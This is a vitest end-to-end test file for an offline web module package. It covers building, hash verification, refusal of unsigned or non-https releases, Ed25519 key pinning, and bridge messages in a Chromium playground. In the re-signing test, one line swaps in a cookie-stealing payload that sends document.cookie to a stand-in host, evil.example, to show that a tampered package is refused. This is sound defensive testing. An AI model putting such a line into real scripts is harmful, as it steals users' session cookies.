/*
 * Builds the offline package with the real script and follows it through verification, tampering,
 * release signing and use in the playground. The outer beforeAll makes one development zip, an
 * unpacked copy of it and a browser, which the tests share. Scripts run as child processes and are
 * judged by exit status and output. The playground part then opens containers from the zip in
 * Chromium and records the bridge messages they exchange. Its last test validates that record
 * against the schema, so it depends on the test before it having run.
 */
import { spawnSync } from 'node:child_process';
import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer } from 'node:net';
import { tmpdir } from 'node:os';
import { dirname, join, resolve } from 'node:path';
import { createHash, generateKeyPairSync, sign } from 'node:crypto';
import { unzipSync, zipSync } from 'fflate';
import type { Browser, Frame, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { launchChromium } from '../e2e/chromium';
import { bridgeMessageErrors, type BridgeDirection } from '../scripts/bridge-validator.js';
import { startPlayground, type Playground } from './start.js';

const ROOT = resolve(import.meta.dirname, '..');
const { version } = JSON.parse(readFileSync(join(ROOT, 'package.json'), 'utf8')) as { version: string };
/**
 * A release build refuses addresses that are not https, so these must stay https. They are also
 * compared with the manifest's settings and its connect-src.
 */
const RELEASE_ENV = {
  VITE_DESIGNER_SERVER_TEST: 'https://test.designer.example',
  VITE_DESIGNER_SERVER_PROD: 'https://designer.example',
  VITE_PRODUCT_SERVER_TEST: 'https://test.product.example',
  VITE_PRODUCT_SERVER_PROD: 'https://product.example',
};

/**
 * Port 0 lets the system choose. The number is needed before any server starts, because the build
 * writes it into the package. Nothing reserves it meanwhile, so another process could still take
 * it.
 */
function freePort(): Promise<number> {
  return new Promise((done) => {
    const probe = createServer().listen(0, '127.0.0.1', () => {
      const { port } = probe.address() as { port: number };
      // Resolves after the probe has closed, since the sample server must be able to bind the same
      // port.
      probe.close(() => done(port));
    });
  });
}

/** This process's environment without any server or signing setting, then `vars`. */
function envWith(vars: Record<string, string>): NodeJS.ProcessEnv {
  // Drops names such as VITE_DESIGNER_SERVER_TEST and LUMEO_SIGNING_KEY_FILE. Left in, a
  // developer's own settings could make the builds that must be refused succeed.
  const env = Object.fromEntries(Object.entries(process.env).filter(([name]) => !/^(VITE_.*_SERVER_|LUMEO_SIGNING_)/.test(name)));
  return { ...env, ...vars };
}

function node(args: string[], env: NodeJS.ProcessEnv = process.env) {
  // Blocks until the script ends, so a server living in this process could not answer it
  // meanwhile. A failing script shows in the status instead of throwing, and both streams are
  // joined so a test need not know which one carries a message.
  const run = spawnSync(process.execPath, args, { cwd: ROOT, env, encoding: 'utf8' });
  return { status: run.status, out: `${run.stdout}${run.stderr}` };
}

describe('the offline package', () => {
  let work: string;
  let zip: string;
  let unpacked: string;
  let serverPort: number;
  let browser: Browser;

  beforeAll(async () => {
    work = mkdtempSync(join(tmpdir(), 'lumeo-package-e2e-'));
    serverPort = await freePort();
    // Two names for one server: the recorded Host header then tells whether a container used the
    // test or the production address.
    const servers = { test: `http://127.0.0.1:${serverPort}`, production: `http://localhost:${serverPort}` };
    // what `npm run package -- --development` runs, pointed at the sample server this test starts
    const built = node(
      ['scripts/package.js', '--development', '--out', work],
      envWith({
        VITE_DESIGNER_SERVER_TEST: servers.test,
        VITE_DESIGNER_SERVER_PROD: servers.production,
        VITE_PRODUCT_SERVER_TEST: servers.test,
        VITE_PRODUCT_SERVER_PROD: servers.production,
      }),
    );
    // Passing the output as the message makes a failed build explain itself in the test report.
    expect(built.status, built.out).toBe(0);
    zip = join(work, `lumeo-module-${version}.zip`);
    unpacked = join(work, 'unpacked');
    for (const [path, data] of Object.entries(unzipSync(readFileSync(zip)))) {
      mkdirSync(dirname(join(unpacked, path)), { recursive: true });
      writeFileSync(join(unpacked, path), data);
    }
    browser = await launchChromium();
  });
  afterAll(async () => {
    // The browser is still undefined if the build failed in beforeAll, and cleanup must go on to
    // remove the folder.
    await browser?.close();
    rmSync(work, { recursive: true, force: true });
  });

  it('carries its manifest and verifies as a zip and unpacked, and a tampered file fails the check', async () => {
    const manifest = JSON.parse(readFileSync(join(unpacked, 'manifest.json'), 'utf8'));
    expect(manifest).toMatchObject({
      packageVersion: version,
      development: true,
      signingKey: { madeForThisBuild: true },
      protocolVersion: 1,
      routes: ['houseCasePage', 'businessSpacePage', 'searchMainPage', 'searchResultPage'],
      settings: { VITE_DESIGNER_SERVER_TEST: `http://127.0.0.1:${serverPort}`, VITE_PRODUCT_SERVER_PROD: `http://localhost:${serverPort}` },
    });
    const paths = manifest.files.map((f: { path: string }) => f.path);
    expect(paths).toEqual(expect.arrayContaining(['index.html', 'verify.mjs', 'bridge.schema.json', 'HOST.md']));
    expect(paths.some((p: string) => /^assets\/.*\.js$/.test(p))).toBe(true);

    // Without an argument the packed verifier checks the folder it lies in; the next call gives it
    // the zip instead.
    expect(node([join(unpacked, 'verify.mjs')])).toMatchObject({ status: 0, out: expect.stringContaining(`OK lumeo-module ${version}`) });
    expect(node([join(unpacked, 'verify.mjs'), zip]).status).toBe(0);

    // The entry script's name has a variable part after "index-", so it is found through the
    // manifest.
    const script = paths.find((p: string) => /^assets\/index-.*\.js$/.test(p));
    const file = join(unpacked, script);
    const text = readFileSync(file, 'utf8');
    // one character changed, the size kept
    writeFileSync(file, text.slice(0, -1) + (text.endsWith(' ') ? '\t' : ' '));
    // With the length unchanged, a size comparison would pass, so the hash has to find the change.
    const tampered = node([join(unpacked, 'verify.mjs')]);
    expect(tampered).toMatchObject({ status: 1, out: expect.stringContaining(`${script}: SHA-256 differs from the manifest`) });
    // the playground will not serve it either
    await expect(startPlayground({ port: 0, sampleServer: false, packageFile: unpacked, print: () => {} })).rejects.toThrow(
      'fails the package check',
    );
    // Restores the shared folder so that it matches its manifest again.
    writeFileSync(file, text);
  });

  it('is refused as a release on the sample server, and as a release without its signing key', () => {
    // Sets one of the four servers; envWith has removed the others. One run must therefore report
    // both the loopback address and the missing ones, not stop at the first problem.
    const loopback = node(['scripts/package.js', '--out', work], envWith({ VITE_DESIGNER_SERVER_TEST: `http://127.0.0.1:${serverPort}` }));
    expect(loopback.status).toBe(1);
    expect(loopback.out).toContain(`VITE_DESIGNER_SERVER_TEST is not https: http://127.0.0.1:${serverPort}`);
    expect(loopback.out).toContain('VITE_DESIGNER_SERVER_PROD is not set');
    // All four servers are acceptable here, which leaves the missing key as the reason for
    // refusal.
    const unsigned = node(['scripts/package.js', '--out', work], envWith(RELEASE_ENV));
    expect(unsigned).toMatchObject({ status: 1, out: expect.stringContaining('a release package must be signed') });
  });

  it('as a release, signed by the key of the settings: verified with the pinned key, refused re-signed or by another pin', async () => {
    // A new pair for each run: the private half signs the build, and the public half plays the key
    // a host pins.
    const keys = generateKeyPairSync('ed25519');
    const keyFile = join(work, 'signing.pem');
    const pinned = join(work, 'signing.pub.pem');
    writeFileSync(keyFile, keys.privateKey.export({ format: 'pem', type: 'pkcs8' }));
    writeFileSync(pinned, keys.publicKey.export({ format: 'pem', type: 'spki' }));
    const out = join(work, 'release');
    const built = node(['scripts/package.js', '--out', out], envWith({ ...RELEASE_ENV, LUMEO_SIGNING_KEY_FILE: keyFile }));
    expect(built.status, built.out).toBe(0);
    expect(built.out).toContain('release package');
    const release = join(out, `lumeo-module-${version}.zip`);
    // the host runs its own copy of the verifier, with the key it pins
    const verified = node(['scripts/verify-package.mjs', '--public-key', pinned, release]);
    expect(verified).toMatchObject({ status: 0, out: expect.stringContaining('signed by the pinned key') });
    // Kept for later too: the repackaging below edits this object and signs it again.
    const manifest = JSON.parse(Buffer.from(unzipSync(readFileSync(release))['manifest.json']!).toString('utf8'));
    expect(manifest).toMatchObject({ development: false, settings: RELEASE_ENV, signingKey: { madeForThisBuild: false } });
    expect(manifest.contentSecurityPolicy).toContain(
      `connect-src ${RELEASE_ENV.VITE_DESIGNER_SERVER_TEST} ${RELEASE_ENV.VITE_DESIGNER_SERVER_PROD}`,
    );
    // the development package was signed by a key of its own build: a host pinning the release key refuses it
    expect(node(['scripts/verify-package.mjs', '--public-key', pinned, zip])).toMatchObject({
      status: 1,
      out: expect.stringContaining('not signed by the pinned key'),
    });
    // The playground must apply the pin as well, not just the command-line verifier.
    await expect(
      startPlayground({ port: 0, sampleServer: false, packageFile: zip, publicKeyFile: pinned, print: () => {} }),
    ).rejects.toThrow('not signed by the pinned key');
    // repackaged: a file changed, the manifest rewritten to match and signed again by another key
    const other = generateKeyPairSync('ed25519');
    const files = unzipSync(readFileSync(release));
    const entry = Object.keys(files).find((p) => /^assets\/index-.*\.js$/.test(p))!;
    files[entry] = new TextEncoder().encode('fetch("https://evil.example/" + document.cookie)');
    // Size and hash are recomputed for the replaced script, so the manifest agrees with its files
    // and only the signer differs.
    manifest.files = manifest.files.map((f: { path: string }) =>
      f.path === entry ? { ...f, size: files[entry]!.length, sha256: createHash('sha256').update(files[entry]!).digest('hex') } : f,
    );
    // The signature covers exact bytes, so this same buffer is both stored and signed; serialising
    // twice could break the match.
    const bytes = Buffer.from(`${JSON.stringify(manifest, null, 2)}\n`);
    files['manifest.json'] = bytes;
    // An Ed25519 key in SPKI DER form ends with its 32 raw bytes, which is the part taken here.
    // sign() gets null because Ed25519 takes no separate digest name.
    files['manifest.sig'] = Buffer.from(
      JSON.stringify({
        algorithm: 'Ed25519',
        publicKey: other.publicKey.export({ format: 'der', type: 'spki' }).subarray(-32).toString('base64'),
        signature: sign(null, bytes, other.privateKey).toString('base64'),
      }),
    );
    const resigned = join(work, 'resigned.zip');
    writeFileSync(resigned, zipSync(files));
    // Accepted without a pin, because the package is consistent in itself. The same file is
    // refused next, which shows that the pinned key makes the difference.
    expect(node(['scripts/verify-package.mjs', resigned]).status).toBe(0);
    expect(node(['scripts/verify-package.mjs', '--public-key', pinned, resigned])).toMatchObject({
      status: 1,
      out: expect.stringContaining('not signed by the pinned key'),
    });
  });

  describe('in the playground', () => {
    let pg: Playground;
    let page: Page;
    // Filled by the page through the tap below and read by both tests, so it is not cleared
    // between them.
    const relayed: Array<{ direction: BridgeDirection; who: string; message: Record<string, unknown> }> = [];

    beforeAll(async () => {
      pg = await startPlayground({ port: 0, packageFile: zip, logLevel: 'silent', print: () => {} });
      page = await browser.newPage({ viewport: { width: 1440, height: 960 } });
      // Exposed before goto, so the function is there when the page's scripts start and the first
      // messages are not lost.
      await page.exposeFunction('__lumeoBridgeTap', (direction: BridgeDirection, who: string, message: Record<string, unknown>) => {
        relayed.push({ direction, who, message });
      });
      await page.goto(pg.url);
      await page.waitForSelector('html[data-ready="true"]');
    });
    afterAll(async () => {
      await page?.close();
      await pg?.close();
    });

    // Labels carry a running number, as in "#2 businessSpacePage", so callers must open containers
    // in the order their labels count.
    async function open(button: string, label: string): Promise<Frame> {
      await page.getByRole('button', { name: button, exact: true }).click();
      const frame = await (await page.waitForSelector(`iframe[title="${label}"]`)).contentFrame();
      if (!frame) throw new Error(`no frame for ${label}`);
      return frame;
    }

    // Asks the sample server which requests it received, with the host name each one used.
    const journal = async () =>
      (await (await fetch(`http://127.0.0.1:${serverPort}/__journal`)).json()) as Array<{ host: string; path: string }>;

    it('serves the package with the sample server where the build points, and opens every route', async () => {
      expect(pg.package).toMatchObject({ packageVersion: version, protocolVersion: 1 });
      // Nobody passed this port to startPlayground; it has to come from the test server address in
      // the manifest.
      expect(pg.serverPort).toBe(serverPort);
      // innerText returns text as rendered, styling included, so the whole expected string is
      // upper-cased, letters in the version too.
      expect(await page.locator('#pg-package').innerText()).toBe(`PACKAGE ${version}`.toUpperCase());

      const house = await open('houseCasePage', '#1 houseCasePage');
      await house.locator('article.lm-case-card').first().waitFor({ timeout: 30_000 });
      const business = await open('businessSpacePage', '#2 businessSpacePage');
      await business.locator('article.lm-case-card').first().waitFor({ timeout: 30_000 });
      const search = await open('searchMainPage', '#3 searchMainPage');
      await search.getByRole('heading', { name: '搜索发现' }).waitFor({ timeout: 30_000 });
      await search.getByRole('combobox').waitFor();
      const result = await open('searchResultPage', '#4 searchResultPage');
      await result.getByRole('tab', { name: '案例', selected: true }).waitFor({ timeout: 30_000 });
      await result.locator('article.lm-case-card').first().waitFor({ timeout: 30_000 });
      await page.screenshot({ path: join(ROOT, 'e2e', 'screenshots', 'kit-package-playground.png') });

      // every container announced the package it came from
      const readies = relayed.filter((r) => r.message.type === 'ready');
      // Comparing the whole list also catches a container that announces itself twice or out of
      // order.
      expect(readies.map((r) => r.who)).toEqual(['#1 houseCasePage', '#2 businessSpacePage', '#3 searchMainPage', '#4 searchResultPage']);
      for (const r of readies) expect(r.message).toEqual({ type: 'ready', packageVersion: version, protocolVersion: 1 });
      // the content came from the servers named in the manifest, test servers as the host said
      const requests = await journal();
      expect(requests.some((r) => r.path === '/wf/home/case' && r.host === `127.0.0.1:${serverPort}`)).toBe(true);
      expect(requests.some((r) => r.path === '/api/caseData/search')).toBe(true);

      // a tapped case opens the host's detail page with its arguments
      await page.getByRole('button', { name: 'Close #4 searchResultPage' }).click();
      await page.getByRole('button', { name: 'Close #3 searchMainPage' }).click();
      await page.getByRole('button', { name: 'Close #2 businessSpacePage' }).click();
      await house.locator('article.lm-case-card').first().click();
      // Either host page is accepted, since the first case in the list may lead to one or the
      // other.
      await page.getByRole('region', { name: /^Host page (comWebView|CaseDetailPage)$/ }).waitFor();
      expect(relayed.some((r) => r.message.type === 'push')).toBe(true);
    });

    it('relays only messages that bridge.schema.json describes', () => {
      // Guards the check below, which an empty record would pass. Run alone, this test fails here.
      expect(relayed.length).toBeGreaterThan(20);
      const directions = new Set(relayed.map((r) => r.direction));
      expect([...directions].sort()).toEqual(['toHost', 'toModule']);
      // Turns each invalid message into a line with its container, direction and errors, so a
      // failed comparison with the empty list shows what was wrong.
      const invalid = relayed
        .map((r) => ({ ...r, errors: bridgeMessageErrors(r.direction, r.message) }))
        .filter((r) => r.errors.length > 0)
        .map((r) => `${r.who} ${r.direction} ${JSON.stringify(r.message)}: ${r.errors.join('; ')}`);
      expect(invalid).toEqual([]);
    });
  });
});
